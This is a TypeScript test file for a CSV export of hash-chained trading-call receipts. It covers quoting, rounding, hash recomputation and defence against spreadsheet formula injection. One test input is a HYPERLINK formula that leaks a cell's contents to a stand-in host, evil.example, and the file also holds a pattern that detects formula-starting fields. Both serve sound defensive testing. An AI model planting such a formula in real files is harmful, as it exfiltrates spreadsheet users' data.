/*
 * Exercises the CSV export from sealed receipts to finished text. A helper seals a receipt, a test
 * pairs it with a score, and `receiptsCsv` turns the pairs into lines. These are compared either
 * as exact text or after a real CSV parser has read them, because a quoted field may itself hold
 * commas and line feeds. The second group covers the apostrophe rule for formula-like texts and
 * shows that a receipt's hash can be recomputed from its exported row alone.
 */
import { parse } from 'csv-parse/sync'
import { createHash } from 'node:crypto'
import fc from 'fast-check'
import { describe, expect, test } from 'vitest'
import { sealReceipt } from './chain'
import { CosignRecord } from './cosign'
import { csvFieldText, csvHeader, receiptsCsv, twoDecimals } from './csv'
import { CallDraft, Receipt } from './models'
import { Scored, Stamp, unscored } from './scoring'

/**
 * Written out again instead of reusing `csvHeader`, so that renaming or moving a column in the
 * export fails here. The indexes used below depend on this order: 2 is asset, 8 source, 9 note, 10
 * hash, 11 prev_hash and 12 cosigned_utc.
 */
const HEADER =
  'seq,created_utc,asset,direction,entry,target,stop,horizon_days,source,note,hash,prev_hash,cosigned_utc,outcome,result_percent,stamp_1d,stamp_7d,stamp_30d,hidden'

/**
 * `changes` is spread last and so wins over the defaults. Without `last` the receipt starts a
 * chain: number 1 and a previous hash of 64 zeros, as the full line below expects. The fixed
 * sealing time keeps the exported text the same on every run.
 */
function receipt(changes: Partial<ConstructorParameters<typeof CallDraft>[0]> = {}, last?: Receipt): Receipt {
  return sealReceipt(
    new CallDraft({
      asset: 'crypto:BTC',
      direction: 'long',
      entry: '100',
      target: '110',
      stop: '95',
      horizonDays: 30,
      source: 'Alice',
      ...changes,
    }),
    new Date('2024-03-09T14:05:59.123Z'),
    last,
  )
}

/**
 * An argument left out gives a stamp without a percent, which the export writes as an empty field.
 */
const stamps = (a?: number, b?: number, c?: number) => [
  new Stamp({ days: 1, pct: a }),
  new Stamp({ days: 7, pct: b }),
  new Stamp({ days: 30, pct: c }),
]

describe('receiptsCsv', () => {
  test('no pairs: the header line alone', () => {
    expect(receiptsCsv([])).toBe(HEADER + '\n')
    expect(csvHeader).toBe(HEADER)
  })

  test('a full line', () => {
    const r = receipt().copyWith(
      new CosignRecord({ hash: 'h', signedAt: '2024-03-09T14:06:01.5+00:00', keyId: 'k', signature: 's' }),
    )
    // 1.234 is cut to 1.23, while -0.005 becomes -0.01, since the stored double lies slightly
    // above 0.005 in size.
    const s = new Scored({ outcome: 'target', resultPct: 10, stamps: stamps(1.234, -0.005, undefined) })
    const lines = receiptsCsv([[r, s]]).split('\n')
    // Header, one receipt, and the empty piece after the closing line feed.
    expect(lines).toHaveLength(3)
    expect(lines[2]).toBe('')
    expect(lines[1]).toBe(
      [
        '1',
        '2024-03-09T14:05:59.123Z',
        'crypto:BTC',
        'long',
        '100',
        '110',
        '95',
        '30',
        'Alice',
        '',
        r.hash,
        '0'.repeat(64),
        '2024-03-09T14:06:01.5+00:00',
        'target',
        '10.00',
        '1.23',
        '-0.01',
        '',
        'no',
      ].join(','),
    )
  })

  test('quoting of asset, source and note', () => {
    const r = receipt({ asset: 'custom:Cup "final"', source: 'Bob "the tipster"', note: 'buy, then hold' })
    // Splitting at line feeds is enough here because none of these texts holds one.
    const line = receiptsCsv([[r, unscored]]).split('\n')[1]
    expect(line).toContain(',"custom:Cup ""final""",')
    expect(line).toContain(',"Bob ""the tipster""","buy, then hold",')
    // A carriage return alone is quoted too: many readers end a line at a bare CR.
    const cr = new Receipt({ ...r.fields(), asset: 'stock:A\rB', note: 'a\rb' })
    const crLine = receiptsCsv([[cr, unscored]]).split('\n')[1]
    expect(crLine).toContain(',"stock:A\rB",')
    expect(crLine).toContain(',"a\rb",')
  })

  test('a signing time as received cannot add a field or a line', () => {
    const r = receipt().copyWith(
      new CosignRecord({ hash: 'h', signedAt: '2024,"x"\n', keyId: 'k', signature: 's' }),
    )
    // Has to be parsed, not split: the quoted signing time holds a line feed, so the record spans
    // two lines of the file.
    const records: string[][] = parse(receiptsCsv([[r, unscored]]))
    expect(records[1]).toHaveLength(19)
    expect(records[1][12]).toBe('2024,"x"\n')
  })

  test('no target and no stop leave two empty fields; a custom asset settled by hand has no stamps', () => {
    const r = receipt({ asset: 'custom:Cup final', target: '', stop: '' }).copyWith({
      hidden: true,
      manualOutcome: 'expired',
    })
    const line = receiptsCsv([[r, new Scored({ outcome: 'expired', manual: true })]]).split('\n')[1]
    expect(line).toContain(',long,100,,,30,')
    // Read from the right: hidden, three empty stamps, an empty result, the outcome, and an empty
    // co-signature time.
    expect(line.endsWith(',,expired,,,,,yes')).toBe(true)
  })

  test('a short call stopped out, a 30-day stamp not yet due', () => {
    const r = receipt({ direction: 'short', target: '90', stop: '105' })
    const s = new Scored({ outcome: 'stop', resultPct: -5, stamps: stamps(2, -3.5) })
    expect(
      receiptsCsv([[r, s]])
        .split('\n')[1]
        .endsWith(',stop,-5.00,2.00,-3.50,,no'),
    ).toBe(true)
  })

  // A minus sign is added only when the rounded digits are not zero, so -0.001 gives 0.00. 0.125
  // is an exact tie and rounds away from zero on both sides, to 0.13 and -0.13. From 1e21 upwards
  // `toFixed` would answer in exponent form, so those values take the BigInt path.
  test.each<[number | undefined, string]>([
    [undefined, ''],
    [0, '0.00'],
    [-0, '0.00'],
    [-0.001, '0.00'],
    [0.125, '0.13'],
    [-0.125, '-0.13'],
    [2.675, '2.67'], // 2.675 is stored just below 2.675
    [1.005, '1.00'], // likewise
    [10, '10.00'],
    [-5, '-5.00'],
    [123456.789, '123456.79'],
    [1e21, '1000000000000000000000.00'],
    [-2.5e22, '-24999999999999997902848.00'], // the exact value of the float
    [Number.NaN, ''],
  ])('twoDecimals(%s) is %j', (v, text) => {
    expect(twoDecimals(v)).toBe(text)
  })

  test('read back by a CSV reader: 19 fields per line, asset, source and note as stored', () => {
    const text = fc.oneof(
      fc.string({ unit: fc.constantFrom('a', 'Z', ' ', ',', '"', '\n', '\r', '\r\n', '😀', 'é', ';', '\t') }),
      fc.string({ unit: 'grapheme' }),
      fc.string({ unit: 'binary' }),
    )
    fc.assert(
      fc.property(fc.array(fc.tuple(text, text, text), { maxLength: 5 }), (rows) => {
        let last: Receipt | undefined
        const receipts = rows.map(([asset, source, note]) => {
          const r: Receipt = receipt({ asset, source: 's', note: '' }, last)
          // The next receipt links to the sealed one, not to the copy with replaced texts.
          last = r
          // Stored values may hold any text (read back from storage), so set them directly.
          return new Receipt({ ...r.fields(), asset, source, note })
        })
        const csv = receiptsCsv(receipts.map((r) => [r, unscored]))
        // With this option off, a row with a different number of fields makes the parser throw.
        const records: string[][] = parse(csv, { relax_column_count: false })
        expect(records).toHaveLength(receipts.length + 1)
        expect(records[0]).toEqual(HEADER.split(','))
        receipts.forEach((r, i) => {
          const fields = records[i + 1]
          expect(fields).toHaveLength(19)
          expect([fields[2], fields[8], fields[9]].map(csvFieldText)).toEqual([r.asset, r.source, r.note])
        })
      }),
      { numRuns: 1000 },
    )
  })
})

describe('texts that a spreadsheet would run', () => {
  // What an outside reader does to recompute a receipt's hash from the file: undo the apostrophe
  // rule on each field, rebuild the hashed text (line breaks of asset, source and note flattened to
  // one space each run) and hash it.
  const unescape = (field: string) => (field.startsWith("'") ? field.slice(1) : field)
  test('the export undoes its own rule the same way', () => {
    // Only one apostrophe comes off: "''x" gives "'x", not "x".
    for (const t of ["'", "''x", 'x', '']) expect(csvFieldText(t)).toBe(unescape(t))
  })
  // A run counts as one break, so "\r\n" becomes a single space. The hashed text uses line feeds
  // between its parts, so none may remain inside a part.
  const flat = (t: string) => t.replace(/[\r\n]+/g, ' ')
  function hashFromRow(f: string[]): string {
    // The gap skips the hash column itself. Everything after prev_hash is ignored too, so
    // co-signature, outcome, stamps and the hidden flag have no part in the hash.
    const [seq, created, asset, direction, entry, target, stop, horizon, source, note, , prev] =
      f.map(unescape)
    const payload = [
      'quillory/1',
      seq,
      created,
      flat(asset),
      direction,
      entry,
      target,
      stop,
      horizon,
      flat(source),
      flat(note),
      prev,
    ].join('\n')
    return createHash('sha256').update(payload, 'utf8').digest('hex')
  }

  // The apostrophe goes on before quoting, so in the first row it stands inside the double quotes.
  // Only the start of a text counts, which is why "a=b" stays as it is.
  test.each([
    [
      '=HYPERLINK("http://evil.example/?leak="&A1,"x")',
      `"'=HYPERLINK(""http://evil.example/?leak=""&A1,""x"")"`,
    ],
    ['+1+1', "'+1+1"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
    ['  =1+1', "'  =1+1"],
    ["'quoted", "''quoted"],
    ['\tx', "'\tx"],
    ['a=b', 'a=b'],
    ['', ''],
  ])('the source %j is written as %j', (source, field) => {
    const r = receipt()
    // Set directly, since sealing would trim the leading blanks and the tab that some rows are
    // about.
    const stored = new Receipt({ ...r.fields(), source })
    const line = receiptsCsv([[stored, unscored]]).split('\n')[1]
    // The source may hold commas, so the eight fields before it are dropped and the rest joined
    // again before comparing.
    expect(
      line
        .split(',')
        .slice(8)
        .join(',')
        .startsWith(field + ','),
    ).toBe(true)
  })

  test('numbers are written as they are: a negative result and stamps keep their sign', () => {
    const s = new Scored({ outcome: 'stop', resultPct: -5, stamps: stamps(-1, -2, -3) })
    expect(receiptsCsv([[receipt(), s]]).endsWith(',stop,-5.00,-1.00,-2.00,-3.00,no\n')).toBe(true)
  })

  test('read back by a CSV reader, no field starts a formula and every hash recomputes', () => {
    const risky = fc.oneof(
      fc.constantFrom('=', '+', '-', '@', '\t', '\r', "'", ' =', "''", '=HYPERLINK("x")', ',', '"', '\n'),
      fc.string({
        unit: fc.constantFrom('a', '=', '+', '-', '@', "'", ' ', ',', '"', '\n', '\r', '\t', 'é'),
      }),
    )
    // The risky piece comes first because the rule looks at the start of a text.
    const text = fc.tuple(risky, fc.string({ maxLength: 8 })).map(([a, b]) => a + b)
    fc.assert(
      fc.property(fc.array(fc.tuple(text, text, text), { minLength: 1, maxLength: 6 }), (rows) => {
        let last: Receipt | undefined
        const receipts = rows.map(([asset, source, note]) => {
          // Sealed as the app seals them: source and note trimmed and flattened, the asset as given.
          const r: Receipt = receipt({ asset, source: source.trim() === '' ? 's' : source, note }, last)
          last = r
          return r
        })
        const csv = receiptsCsv(receipts.map((r) => [r, unscored]))
        const records: string[][] = parse(csv)
        expect(records).toHaveLength(receipts.length + 1)
        receipts.forEach((r, i) => {
          const fields = records[i + 1]
          expect(fields).toHaveLength(19)
          // A negative result such as -5.00 would match this pattern as well; the pairs here carry
          // `unscored`.
          for (const field of fields) expect(field).not.toMatch(/^ *[=+\-@\t\r]/)
          expect(fields.map(unescape).slice(8, 10)).toEqual([r.source, r.note])
          // The asset comes back with its line breaks, although the hash is taken over the
          // flattened form.
          expect(unescape(fields[2])).toBe(r.asset)
          expect(hashFromRow(fields)).toBe(fields[10])
          expect(fields[10]).toBe(r.hash)
        })
      }),
      { numRuns: 500 },
    )
  })
})
